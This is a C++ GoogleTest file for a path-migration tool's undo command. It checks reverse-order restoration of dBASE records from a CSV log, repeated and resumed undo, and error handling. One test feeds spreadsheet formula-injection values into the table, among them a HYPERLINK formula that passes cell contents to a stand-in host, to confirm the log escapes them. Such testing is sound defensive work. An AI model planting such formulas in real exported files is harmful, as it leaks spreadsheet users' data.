// `vellamor --rueckgaengig LOGDATEI`, on logs written here by hand in the run's format and on
// logs of real runs: last line first across the whole log, every record that holds its logged
// new path gets its old one back; one that holds the old one needs nothing (an undo repeated or
// resumed ends with 0); one changed since is left alone and reported (exit 3); a table is one
// file however the log spells it; a torn last line is reported and left out; a log that is not
// one, or names a table that does not open, fails with exit 1 before anything is written. The
// files are checked by the independent reader.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdint>
#include <optional>
#include <string>
#include <vector>

#include "program_process.h"
#include "run_fixture.h"

namespace {

using Paths = std::vector<std::optional<std::string>>;

// The log's bytes: BOM, header, then the given lines, each already in the log's CSV form.
std::string LogText(const std::vector<std::string>& lines) {
  std::string text =
      "\xEF\xBB\xBF"
      "Tabelle;Satz;Alt;Neu\r\n";
  for (const std::string& line : lines) text += line + "\r\n";
  return text;
}

struct Log {
  dbf_test::TempDir dir;
  std::string path = dir.File("vellamor-2026-12-18_10-00-00.csv");
  explicit Log(const std::vector<std::string>& lines) {
    dbf_test::WriteFileBytes(path, LogText(lines));
  }
};

std::string Replaced(std::string text, const std::string& name, const std::string& value) {
  for (std::size_t at = text.find(name); at != std::string::npos; at = text.find(name, at)) {
    text.replace(at, name.size(), value);
    at += value.size();
  }
  return text;
}

// The table as a run that moved C:\Daten to D:\Ablage left it: records 2 and 4 changed.
const std::vector<std::string> kAfterRun = {R"(C:\Andere\a.pdf)", R"(D:\Ablage\Büro\b.pdf)",
                                            R"(C:\Andere\c.pdf)", R"(D:\Ablage\d;"x".pdf)"};
const Paths kBeforeRun = {std::nullopt, R"(C:\Daten\Büro\b.pdf)", std::nullopt,
                          R"(C:\Daten\d;"x".pdf)"};

std::vector<std::string> LinesOfTheRun(const std::string& table) {
  return {table + R"(;2;C:\Daten\Büro\b.pdf;D:\Ablage\Büro\b.pdf)",
          table + R"(;4;"C:\Daten\d;""x"".pdf";"D:\Ablage\d;""x"".pdf")"};
}

TEST(CliUndoTest, PutsBackEveryLoggedRecordLastLoggedFirst) {
  const RunTableFile table(dbf_test::PathTable(kAfterRun));
  const Log log(LinesOfTheRun(table.Path()));
  const ProgramResult result = RunProgram({"--rueckgaengig", log.path});
  EXPECT_EQ(result.exitCode, 0) << result.err;
  EXPECT_EQ(result.err, "");
  EXPECT_EQ(result.out, "Tabelle " + table.Path() +
                            ":\n"
                            R"(Satz 4: D:\Ablage\d;"x".pdf -> C:\Daten\d;"x".pdf)"
                            "\n"
                            R"(Satz 2: D:\Ablage\Büro\b.pdf -> C:\Daten\Büro\b.pdf)"
                            "\n2 von 2 Änderungen zurückgenommen.\n");
  ExpectOnlyPathsChanged(table, kBeforeRun);
}

TEST(CliUndoTest, LeavesARecordChangedSinceTheRunAloneReportsItAndEndsWith3) {
  const RunTableFile table(dbf_test::PathTable(kAfterRun));
  WritePathAsAnotherProgram(table, 2, R"(E:\Neu\b.pdf)");
  const Log log(LinesOfTheRun(table.Path()));
  const ProgramResult result = RunProgram({"--rueckgaengig", log.path});
  EXPECT_EQ(result.exitCode, 3) << result.err;
  EXPECT_NE(result.out.find("Satz 2: belassen, seit dem Lauf geändert: datei enthält "
                            R"("E:\Neu\b.pdf" statt "D:\Ablage\Büro\b.pdf")"
                            "\n"),
            std::string::npos)
      << result.out;
  EXPECT_TRUE(result.out.ends_with("\n1 von 2 Änderungen zurückgenommen, 1 belassen.\n"))
      << result.out;
  ExpectOnlyPathsChanged(
      table, Paths{std::nullopt, R"(E:\Neu\b.pdf)", std::nullopt, R"(C:\Daten\d;"x".pdf)"});
}

TEST(CliUndoTest, LinesOfTwoTablesAreUndoneLastLineFirstEachTableOpenedOnce) {
  const RunTableFile first(dbf_test::PathTable({R"(D:\a.pdf)", R"(D:\b.pdf)"}));
  const RunTableFile second(dbf_test::PathTable({R"(D:\c.pdf)"}));
  const Log log({first.Path() + R"(;1;C:\a.pdf;D:\a.pdf)",
                 second.Path() + R"(;1;C:\c.pdf;D:\c.pdf)",
                 first.Path() + R"(;2;C:\b.pdf;D:\b.pdf)"});
  const ProgramResult result = RunProgram({"--rueckgaengig", log.path});
  EXPECT_EQ(result.exitCode, 0) << result.err;
  EXPECT_EQ(result.out, "Tabelle " + first.Path() + ":\n" + R"(Satz 2: D:\b.pdf -> C:\b.pdf)" +
                            "\nTabelle " + second.Path() + ":\n" +
                            R"(Satz 1: D:\c.pdf -> C:\c.pdf)" + "\nTabelle " + first.Path() +
                            ":\n" + R"(Satz 1: D:\a.pdf -> C:\a.pdf)" +
                            "\n3 von 3 Änderungen zurückgenommen.\n");
  ExpectOnlyPathsChanged(first, Paths{R"(C:\a.pdf)", R"(C:\b.pdf)"});
  ExpectOnlyPathsChanged(second, Paths{R"(C:\c.pdf)"});
}

// --- Undo again: repeated, or resumed after it stopped ----------------------------------------

struct AgainCase {
  const char* name;
  std::vector<std::string> table;                               // the paths after the runs
  std::vector<std::string> (*lines)(const std::string& table);  // the log's lines
  std::uint32_t heldRecord;  // held locked by another program during the first undo; 0: none
  int firstExitCode;
  std::string firstErr;   // %TABLE%, %LOG%
  std::string secondOut;  // %TABLE%
  Paths paths;            // the file at the end
};
void PrintTo(const AgainCase& c, std::ostream* os) { *os << c.name; }

class CliUndoAgainTest : public testing::TestWithParam<AgainCase> {};

TEST_P(CliUndoAgainTest, PutsBackWhatIsLeftFindsTheRestAsBeforeAndEndsWith0) {
  const AgainCase& c = GetParam();
  const RunTableFile table(dbf_test::PathTable(c.table));
  const Log log(c.lines(table.Path()));
  const auto expand = [&](const std::string& text) {
    return Replaced(Replaced(text, "%TABLE%", table.Path()), "%LOG%", log.path);
  };
  std::optional<RecordLockHolder> holder;
  if (c.heldRecord != 0) holder.emplace(table.Path(), c.heldRecord);
  const ProgramResult first = RunProgram({"--rueckgaengig", log.path});
  EXPECT_EQ(first.exitCode, c.firstExitCode) << first.err;
  EXPECT_EQ(first.err, expand(c.firstErr));
  holder.reset();
  const std::string bytesBetween = dbf_test::ReadFileBytes(table.Path());

  const ProgramResult second = RunProgram({"--rueckgaengig", log.path});
  EXPECT_EQ(second.exitCode, 0) << second.err;
  EXPECT_EQ(second.out, expand(c.secondOut));
  if (c.heldRecord == 0) {
    EXPECT_EQ(dbf_test::ReadFileBytes(table.Path()), bytesBetween);
  }
  ExpectOnlyPathsChanged(table, c.paths);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, CliUndoAgainTest,
    testing::Values(
        AgainCase{"Repeated", kAfterRun, LinesOfTheRun, 0, 0, "",
                  "0 von 2 Änderungen zurückgenommen, 2 schon wie vor dem Lauf.\n", kBeforeRun},
        // The second undo's last line finds the record as the first line left it.
        AgainCase{"RepeatedOnARecordThatTwoRunsChanged",
                  {R"(F:\Zweiter\a.pdf)"},
                  [](const std::string& t) {
                    return std::vector<std::string>{t + R"(;1;C:\Erster\a.pdf;E:\Mitte\a.pdf)",
                                                    t + R"(;1;E:\Mitte\a.pdf;F:\Zweiter\a.pdf)"};
                  },
                  0,
                  0,
                  "",
                  "0 von 2 Änderungen zurückgenommen, 2 schon wie vor dem Lauf.\n",
                  {R"(C:\Erster\a.pdf)"}},
        // Last line first: record 4 is put back, then record 2's lock is refused.
        AgainCase{"ResumedAfterARefusedRecordLock", kAfterRun, LinesOfTheRun, 2, 1,
                  "vellamor: Fehler 5035: Satz 2 der Tabelle %TABLE% ist von einem anderen "
                  "Programm oder Zugriff gesperrt.\nBis dahin wurde 1 Änderung aus dem Protokoll "
                  "%LOG% zurückgenommen; ein neuer Aufruf mit diesem Protokoll nimmt die übrigen "
                  "zurück.\n",
                  "Tabelle %TABLE%:\n"
                  R"(Satz 2: D:\Ablage\Büro\b.pdf -> C:\Daten\Büro\b.pdf)"
                  "\n1 von 2 Änderungen zurückgenommen, 1 schon wie vor dem Lauf.\n",
                  kBeforeRun}),
    [](const testing::TestParamInfo<AgainCase>& info) { return info.param.name; });

// --- Logs of real runs -------------------------------------------------------------------------

std::vector<std::string> RunArguments(const std::string& directory, const std::string& oldText,
                                      const std::string& newText, const std::string& log) {
  return {"--verzeichnis", directory, "--alt", oldText, "--neu", newText, "--protokoll", log};
}

// Paths that a spreadsheet would take for formulas are written escaped, and undo puts every
// one back exactly.
TEST(CliUndoAfterRunTest, PathsThatLookLikeFormulasGoBackExactly) {
  const RunTableFile table(dbf_test::PathTable(
      {R"(=C:\Daten\a)", R"(+C:\Daten\b)", R"(-C:\Daten\c)", R"(@C:\Daten\d)", R"('C:\Daten\e)",
       R"x(=HYPERLINK("http://h/?"&A1;"C:\Daten"))x", R"(C:\Daten\'=g)"}));
  const dbf_test::TempDir logDir;
  const std::string log = logDir.File("umzug.csv");
  const ProgramResult run =
      RunProgram(RunArguments(table.Directory(), R"(C:\Daten)", R"(D:\Akten)", log));
  ASSERT_EQ(run.exitCode, 0) << run.err;
  const std::string& t = table.Path();
  EXPECT_EQ(dbf_test::ReadFileBytes(log),
            LogText({t + R"(;1;'=C:\Daten\a;'=D:\Akten\a)", t + R"(;2;'+C:\Daten\b;'+D:\Akten\b)",
                     t + R"(;3;'-C:\Daten\c;'-D:\Akten\c)", t + R"(;4;'@C:\Daten\d;'@D:\Akten\d)",
                     t + R"(;5;''C:\Daten\e;''D:\Akten\e)",
                     t + R"x(;6;"'=HYPERLINK(""http://h/?""&A1;""C:\Daten"")";)x"
                         R"x("'=HYPERLINK(""http://h/?""&A1;""D:\Akten"")")x",
                     t + R"(;7;C:\Daten\'=g;D:\Akten\'=g)"}));

  const ProgramResult undo = RunProgram({"--rueckgaengig", log});
  EXPECT_EQ(undo.exitCode, 0) << undo.err;
  EXPECT_NE(undo.out.find("\nSatz 5: 'D:\\Akten\\e -> 'C:\\Daten\\e\n"), std::string::npos)
      << undo.out;
  EXPECT_TRUE(undo.out.ends_with("\n7 von 7 Änderungen zurückgenommen.\n")) << undo.out;
  EXPECT_EQ(dbf_test::ReadFileBytes(table.Path()), table.BytesBefore());
}

#ifndef _WIN32  // a symbolic link to a directory, as Linux makes one
// Two runs on one table, through its directory and through a symlink to it: one table, whose
// records go back to their first state last line first.
TEST(CliUndoAfterRunTest, OneTableUnderTwoNamesGoesBackToItsFirstState) {
  const RunTableFile table(dbf_test::PathTable({R"(C:\Daten\a)", R"(C:\Daten\b)", R"(X:\c)"}));
  const dbf_test::TempDir linkDir;
  const std::string link = linkDir.File("verknuepft");
  ASSERT_EQ(::symlink(table.Directory().c_str(), link.c_str()), 0);
  const dbf_test::TempDir logDir;
  const std::string log = logDir.File("umzug.csv");
  ASSERT_EQ(RunProgram(RunArguments(table.Directory(), R"(C:\Daten)", R"(E:\Mitte)", log)).exitCode,
            0);
  ASSERT_EQ(RunProgram(RunArguments(link, R"(E:\Mitte)", R"(F:\Ende)", log)).exitCode, 0);
  const std::string logged = dbf_test::ReadFileBytes(log);
  ASSERT_NE(logged.find("\r\n" + table.Path() + ";1;"), std::string::npos) << logged;
  ASSERT_NE(logged.find("\r\n" + link + "/vellamor.dbf;1;"), std::string::npos) << logged;

  const ProgramResult undo = RunProgram({"--rueckgaengig", log});
  EXPECT_EQ(undo.exitCode, 0) << undo.err;
  EXPECT_EQ(undo.out,
            "Tabelle " + link + "/vellamor.dbf:\n" + R"(Satz 2: F:\Ende\b -> E:\Mitte\b)" + "\n" +
                R"(Satz 1: F:\Ende\a -> E:\Mitte\a)" + "\nTabelle " + table.Path() + ":\n" +
                R"(Satz 2: E:\Mitte\b -> C:\Daten\b)" + "\n" +
                R"(Satz 1: E:\Mitte\a -> C:\Daten\a)" + "\n4 von 4 Änderungen zurückgenommen.\n");
  EXPECT_EQ(dbf_test::ReadFileBytes(table.Path()), table.BytesBefore());
}
#endif

// Half a line after a real log, as a write killed in mid-line leaves it: reported, and the
// complete lines are undone.
TEST(CliUndoAfterRunTest, ATornLastLineIsReportedAndTheLinesBeforeItAreUndone) {
  const RunTableFile table(dbf_test::PathTable({R"(C:\Daten\a)", R"(X:\b)", R"(C:\Daten\c)"}));
  const dbf_test::TempDir logDir;
  const std::string log = logDir.File("umzug.csv");
  ASSERT_EQ(RunProgram(RunArguments(table.Directory(), R"(C:\Daten)", R"(D:\Akten)", log)).exitCode,
            0);
  std::string logged = dbf_test::ReadFileBytes(log);
  const std::size_t lastLine = logged.rfind("\r\n", logged.size() - 3) + 2;
  logged += logged.substr(lastLine, (logged.size() - lastLine) / 2);
  dbf_test::WriteFileBytes(log, logged);

  const ProgramResult undo = RunProgram({"--rueckgaengig", log});
  EXPECT_EQ(undo.exitCode, 0) << undo.err;
  EXPECT_EQ(undo.out,
            "Zeile 4 des Protokolls ist unvollständig (ein abgebrochener Schreibvorgang) und "
            "bleibt unbeachtet.\nTabelle " +
                table.Path() + ":\n" + R"(Satz 3: D:\Akten\c -> C:\Daten\c)" + "\n" +
                R"(Satz 1: D:\Akten\a -> C:\Daten\a)" + "\n2 von 2 Änderungen zurückgenommen.\n");
  EXPECT_EQ(dbf_test::ReadFileBytes(table.Path()), table.BytesBefore());
}

// --- Failures before the first write: exit 1, the message on standard error, the table as it
// was ---------------------------------------------------------------------------------------

struct FailureCase {
  const char* name;
  // The log's lines for the table at `tablePath`; a null result: no log file at all.
  std::optional<std::vector<std::string>> (*lines)(const std::string& tablePath);
  std::string message;  // what standard error holds, %LOG% and %TABLE% for the two paths
};
void PrintTo(const FailureCase& c, std::ostream* os) { *os << c.name; }

class CliUndoFailureTest : public testing::TestWithParam<FailureCase> {};

TEST_P(CliUndoFailureTest, EndsWith1BeforeAnythingIsWritten) {
  const RunTableFile table(dbf_test::PathTable(kAfterRun));
  const auto lines = GetParam().lines(table.Path());
  dbf_test::TempDir logDir;
  const std::string logPath = logDir.File("protokoll.csv");
  if (lines) dbf_test::WriteFileBytes(logPath, LogText(*lines));
  const ProgramResult result = RunProgram({"--rueckgaengig", logPath});
  EXPECT_EQ(result.exitCode, 1);
  EXPECT_EQ(result.out, "");
  EXPECT_EQ(
      result.err,
      Replaced(Replaced(GetParam().message, "%LOG%", logPath), "%TABLE%", table.Path()) + "\n");
  ExpectOnlyPathsChanged(table, Paths(4));
}

// An absolute directory that is not there, as the system spells it.
#ifdef _WIN32
constexpr const char* kMissingDirectory = "C:\\nonexistent\\dir";
#else
constexpr const char* kMissingDirectory = "/nonexistent/dir";
#endif

INSTANTIATE_TEST_SUITE_P(
    Failures, CliUndoFailureTest,
    testing::Values(
        FailureCase{
            "LogMissing",
            [](const std::string&) -> std::optional<std::vector<std::string>> {
              return std::nullopt;
            },
            "vellamor: Das Protokoll %LOG% kann nicht gelesen werden: Datei oder Verzeichnis nicht "
            "vorhanden (errno 2)"},
        // The first line alone could be undone; the whole log is checked first.
        FailureCase{"MalformedLastLine",
                    [](const std::string& t) -> std::optional<std::vector<std::string>> {
                      return std::vector<std::string>{
                          t + R"(;2;C:\Daten\Büro\b.pdf;D:\Ablage\Büro\b.pdf)", t + ";vier;a;b"};
                    },
                    "vellamor: Protokoll %LOG%, Zeile 3: \"vier\" ist keine Satznummer."},
        FailureCase{"DirectoryMissing",
                    [](const std::string&) -> std::optional<std::vector<std::string>> {
                      return std::vector<std::string>{kMissingDirectory +
                                                      std::string("/vellamor.dbf;1;a;b")};
                    },
                    "vellamor: Fehler 5020: Der Verbindungspfad \"" +
                        std::string(kMissingDirectory) + "\" ist kein vorhandenes Verzeichnis."},
        FailureCase{"TableMissing",
                    [](const std::string& t) -> std::optional<std::vector<std::string>> {
                      return std::vector<std::string>{t + ".alt;1;a;b"};
                    },
                    "vellamor: Fehler 7041: Die Tabellendatei %TABLE%.alt wurde nicht gefunden."},
        FailureCase{"OldPathTheFieldCannotHold",
                    [](const std::string& t) -> std::optional<std::vector<std::string>> {
                      return std::vector<std::string>{
                          t + R"(;4;"C:\Daten\d;""x"".pdf";"D:\Ablage\d;""x"".pdf")",
                          t + R"(;2;C:\€\b.pdf;D:\Ablage\Büro\b.pdf)"};
                    },
                    "vellamor: Datensatz 2 aus Zeile 3 des Protokolls: Das Zeichen '€' (U+20AC) "
                    "kann im Feld 'datei' nicht gespeichert werden."},
        FailureCase{"RecordBeyondTheTable",
                    [](const std::string& t) -> std::optional<std::vector<std::string>> {
                      return std::vector<std::string>{
                          t + R"(;2;C:\Daten\Büro\b.pdf;D:\Ablage\Büro\b.pdf)", t + ";99;a;b"};
                    },
                    "vellamor: Datensatz 99 aus Zeile 3 des Protokolls gibt es nicht, die "
                    "Tabelle hat 4 Datensätze."}),
    [](const testing::TestParamInfo<FailureCase>& info) { return info.param.name; });

}  // namespace
